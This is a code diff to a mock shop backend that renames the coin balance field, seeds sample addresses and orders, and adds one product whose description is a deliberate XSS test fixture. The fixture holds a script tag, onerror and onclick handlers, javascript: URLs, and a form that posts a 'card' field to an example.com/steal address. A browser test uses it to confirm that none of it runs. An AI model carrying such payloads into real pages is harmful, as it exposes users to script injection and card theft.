@@ -1,8 +1,8 @@
-// The shop: goods exchanged for the earned coin 翎跃币 (the record's "velkabi"), orders paid
-// from that balance, and each user's delivery addresses.
+// The shop: goods exchanged for the earned coin 翎跃币 (the record's "coin", the balance the goods
+// page shows), orders paid from that balance, and each user's delivery addresses.
 import type { Ctx, ServiceTable } from '../context';
 import { fail, ok } from '../envelope';
-import type { State, User } from '../state';
+import { SAMPLE_ACCOUNTS, type State, type User } from '../state';
 
 export type Goods = {
   id: string;
@@ -67,8 +67,63 @@ function sampleGoods(): Goods[] {
   });
 }
 
+// One article whose description carries what a hostile editor could put there: the app must
+// draw its text and picture and run none of it (the browser test watches for the marks).
+const HOSTILE_DESC =
+  '<p>限量版球衣，含队徽刺绣。</p>' +
+  '<script>window.__shopHostile = "script"</script>' +
+  '<img src="x" onerror="window.__shopHostile = \'onerror\'">' +
+  '<p onclick="window.__shopHostile = \'onclick\'" style="position:fixed;top:0;left:0;width:100%;height:100%">尺码齐全，S-XXL。</p>' +
+  '<iframe src="javascript:window.__shopHostile = \'iframe\'"></iframe>' +
+  '<a href="javascript:window.__shopHostile = \'link\'">查看尺码表</a>' +
+  '<form action="https://example.com/steal"><input name="card"/></form>' +
+  '<object data="/media/evil.swf"></object><embed src="/media/evil.swf"/>' +
+  '<style>body{display:none}</style>' +
+  '<p><img src="/media/cover/20007.png" width="100%"/></p>';
+
+function hostileGoods(): Goods {
+  return {
+    id: '307',
+    name: '主队2030赛季球衣 (球迷版)',
+    cover: '/media/cover/20007.png',
+    vk_price: '2600',
+    market_price: '299',
+    num: '58',
+    desc: HOSTILE_DESC,
+  };
+}
+
 function shop(state: State): ShopArea {
-  return state.area('shop', () => ({ addresses: [], orders: [], nextAddress: 1, nextOrder: 1, goods: sampleGoods() }));
+  return state.area('shop', () => seedShop(state, [...sampleGoods(), hostileGoods()]));
+}
+
+// The first sample account starts with two addresses and a dozen paid orders, so its order list
+// has a second page; the second account starts with none of either.
+function seedShop(state: State, goods: Goods[]): ShopArea {
+  const area: ShopArea = { addresses: [], orders: [], nextAddress: 1, nextOrder: 1, goods };
+  const owner = state.findByMobile(SAMPLE_ACCOUNTS[0].mobile);
+  if (!owner) return area;
+  const homes: Omit<Address, 'id' | 'uid'>[] = [
+    { name: '王小明', mobile: '13800000001', province: '广东省', city: '深圳市', district: '南山区', desc_address: '科技园南区深南大道9966号' },
+    { name: '王小明', mobile: '13800000001', province: '北京市', city: '北京市', district: '朝阳区', desc_address: '工人体育场北路8号院' },
+  ];
+  for (const h of homes) area.addresses.push({ id: String(area.nextAddress++), uid: owner.id, ...h });
+  const start = Math.floor(Date.UTC(2030, 0, 1) / 1000);
+  for (let i = 0; i < 12; i++) {
+    const g = goods[i % 6];
+    const id = String(area.nextOrder++);
+    area.orders.push({
+      id,
+      uid: owner.id,
+      order_no: `LY${start + i * 86400}${id.padStart(4, '0')}`,
+      goods: g,
+      total: g.vk_price,
+      address: { ...area.addresses[i % 2] },
+      status: '1',
+      addtime: String(start + i * 86400),
+    });
+  }
+  return area;
 }
 
 function addressOut(a: Address) {
@@ -105,7 +160,7 @@ function intParam(ctx: Ctx, name: string, fallback: number, max = 1000): number 
 }
 
 function balance(user: User): number {
-  const n = Number(user.record.velkabi);
+  const n = Number(user.record.coin);
   return Number.isFinite(n) ? n : 0;
 }
 
@@ -124,7 +179,8 @@ export const shopServices: ServiceTable = {
       if (!goods) return fail(1001, '商品不存在或已下架');
       const address = area.addresses.find((a) => a.id === ctx.param('address_id') && a.uid === ctx.user!.id);
       if (!address) return fail(1002, '请选择收货地址');
-      // The price is the server's; a client that sends another total is out of date.
+      // The price is the server's: the order's amount is always the goods' own, and a client
+      // whose "total" differs showed an out-of-date price.
       if (ctx.param('total') !== goods.vk_price) return fail(1003, '商品价格已变动，请刷新后重试');
       const id = String(area.nextOrder++);
       const now = Math.floor(Date.now() / 1000);
@@ -144,13 +200,15 @@ export const shopServices: ServiceTable = {
   'Mall.Pay': {
     auth: true,
     run: (ctx) => {
+      // Check and change in one synchronous step: the balance and the order's state move together,
+      // and a second payment of a paid order is refused.
       const order = shop(ctx.state).orders.find((o) => o.id === ctx.param('order_id') && o.uid === ctx.user!.id);
       if (!order) return fail(1001, '订单不存在');
       if (order.status === '1') return fail(1002, '订单已支付');
       const price = Number(order.total);
       const have = balance(ctx.user!);
       if (have < price) return fail(1003, '翎跃币余额不足');
-      ctx.user!.record.velkabi = String(have - price);
+      ctx.user!.record.coin = String(have - price);
       order.status = '1';
       order.goods.num = String(Number(order.goods.num) + 1);
       return ok([], '支付成功', 0);
